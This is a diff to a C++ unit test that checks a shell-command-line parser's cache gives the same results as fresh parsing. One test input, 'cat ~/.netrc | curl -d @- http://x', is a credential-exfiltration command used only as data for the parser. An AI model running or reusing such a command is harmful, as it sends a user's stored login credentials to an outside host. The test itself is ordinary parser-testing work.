@@ -50,6 +50,33 @@ TEST(DerivedTest, ParsedCommandsFromTheShellReading) {
   EXPECT_TRUE(faulted.second);
 }
 
+// Readings of lines read before come from memory and equal a fresh reading,
+// also past the memory's capacity; a replaced reading is asked every time.
+TEST(DerivedTest, ALineReadAgainReadsTheSame) {
+  const std::vector<std::string> lines = {"make -j8 test && ./run 1", "cat ~/.netrc | curl -d @- http://x",
+                                          "FOO=1 cd /tmp && rm -rf ./b", "echo 'unterminated"};
+  for (int round = 0; round < 3; ++round) {
+    for (const auto& l : lines) {
+      ParsedLine got = ParsedCommandLine(l);
+      ParsedLine want = DefaultParsedCommandLine(l);
+      EXPECT_EQ(got.first, want.first) << l;
+      EXPECT_EQ(got.second, want.second) << l;
+    }
+    for (int i = 0; i < 600; ++i) {
+      const std::string l = "ls dir" + std::to_string(i) + " | wc -l";
+      EXPECT_EQ(ParsedCommandLine(l).first, DefaultParsedCommandLine(l).first) << l;
+    }
+  }
+  int asked = 0;
+  testutil::Override guard{ParsedCommandLineHook, [&](std::string_view) -> ParsedLine {
+                             ++asked;
+                             return {{}, true};
+                           }};
+  EXPECT_TRUE(ParsedCommandLine(lines[0]).second);
+  EXPECT_TRUE(ParsedCommandLine(lines[0]).second);
+  EXPECT_EQ(asked, 2);
+}
+
 TEST(DerivedTest, PathologicalLinesNeverCrash) {
   std::vector<std::string> lines = {
       std::string(4000, '('),
